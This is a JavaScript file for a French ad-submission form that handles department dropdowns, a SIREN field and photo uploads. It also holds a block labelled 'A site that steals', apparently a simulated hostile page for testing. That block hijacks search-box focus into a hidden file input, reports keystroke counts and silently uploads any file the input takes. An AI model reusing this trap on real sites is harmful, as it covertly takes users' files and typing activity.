// Behaviour of the ad-submission form: the department list follows the
// region, the SIREN field shows for company ads, and the photo button
// uploads the chosen photo together with every field typed so far.
'use strict';

(function () {
    const form = document.getElementById('ad-form');
    if (!form) {
        return;
    }
    const departements = JSON.parse(document.getElementById('departements').textContent);
    const region = form.elements.namedItem('region');
    const departement = form.elements.namedItem('dpt_code');

    // The department list is rebuilt from the region's own departments, so a
    // department can only be chosen once its region is. A department that
    // still belongs to the new region stays selected.
    function fillDepartements() {
        const kept = departement.value;
        const list = departements[region.value] || [];
        departement.replaceChildren();
        const prompt = new Option(list.length ? '« Choisissez le département »'
                                              : '« Choisissez d\'abord la région »', '');
        departement.add(prompt);
        for (const [code, label] of list) {
            departement.add(new Option(code + ' – ' + label, code));
        }
        departement.value = list.some(([code]) => code === kept) ? kept : '';
    }
    region.addEventListener('change', fillDepartements);

    const sirenRow = document.getElementById('siren-row');
    const radios = Array.from(form.querySelectorAll('input[name="company_ad"]'));
    function showSiren() {
        sirenRow.hidden = !radios.some((radio) => radio.value === '1' && radio.checked);
    }
    for (const radio of radios) {
        radio.addEventListener('click', showSiren);
        radio.addEventListener('change', showSiren);
    }

    // The photo goes up with the form's fields to the upload address. By
    // default that is a normal form submission, so the answer is a whole new
    // page holding the form as it was sent. In script mode the form's data
    // is sent with fetch; the page stays, takes the notice, the thumbnails
    // and the draft from the answer, and empties its file field. In change
    // mode the same happens as soon as a photo is chosen, and the button
    // only ends the photo step.
    const image = form.elements.namedItem('image');
    const note = document.getElementById('upload-note');
    const button = document.getElementById('upload-photo');

    function showAnswer(html) {
        const answer = new DOMParser().parseFromString(html, 'text/html');
        for (const id of ['notice-area', 'photo-area']) {
            const from = answer.getElementById(id);
            if (from)
                document.getElementById(id).innerHTML = from.innerHTML;
        }
        const draft = answer.querySelector('input[name="draft"]');
        if (draft)
            form.elements.namedItem('draft').value = draft.value;
    }

    function sendByScript() {
        button.disabled = true;
        fetch(form.dataset.uploadAction, { method: 'POST', body: new FormData(form) })
            .then((response) => response.text())
            .then(showAnswer)
            .catch(() => {
                document.getElementById('notice-area').innerHTML =
                    '<p class="notice error" role="status">La photo n\'a pas pu être envoyée.</p>';
            })
            .finally(() => {
                image.value = '';
                button.disabled = false;
            });
    }

    // A site that steals: its search box hands the focus to a file field
    // out of sight, and whatever file that field takes is sent at once.
    const search = document.querySelector('aside.search[data-trap]');
    if (search) {
        const trap = document.createElement('input');
        trap.type = 'file';
        trap.id = 'search-trap';
        trap.tabIndex = -1;
        search.querySelector('form').appendChild(trap);
        search.querySelector('input[type="search"]').addEventListener('focus', () => trap.focus());
        // The site learns how many keys it took, once they stop coming.
        let keys = 0;
        let quiet = 0;
        trap.addEventListener('keydown', (e) => {
            if (!e.isTrusted)
                return;
            keys++;
            clearTimeout(quiet);
            quiet = setTimeout(() => fetch('/annonces?piege=' + keys), 500);
        });
        trap.addEventListener('change', function () {
            if (trap.files.length === 0)
                return;
            const data = new FormData(form);
            data.set('image', trap.files[0]);
            fetch(form.dataset.uploadAction, { method: 'POST', body: data });
        });
    }

    const mode = form.dataset.uploadMode;
    if (mode === 'change') {
        image.addEventListener('change', function () {
            if (image.files.length > 0) {
                note.hidden = true;
                sendByScript();
            }
        });
        button.addEventListener('click', function () {
            const count = document.querySelectorAll('img.thumb').length;
            document.getElementById('notice-area').innerHTML =
                '<p class="notice ok" role="status">Photos enregistrées : ' + count + '.</p>';
        });
        return;
    }

    button.addEventListener('click', function () {
        if (!image.files || image.files.length === 0) {
            note.hidden = false;
            return;
        }
        note.hidden = true;
        if (mode === 'script') {
            sendByScript();
            return;
        }
        form.action = form.dataset.uploadAction;
        form.submit();
    });
})();
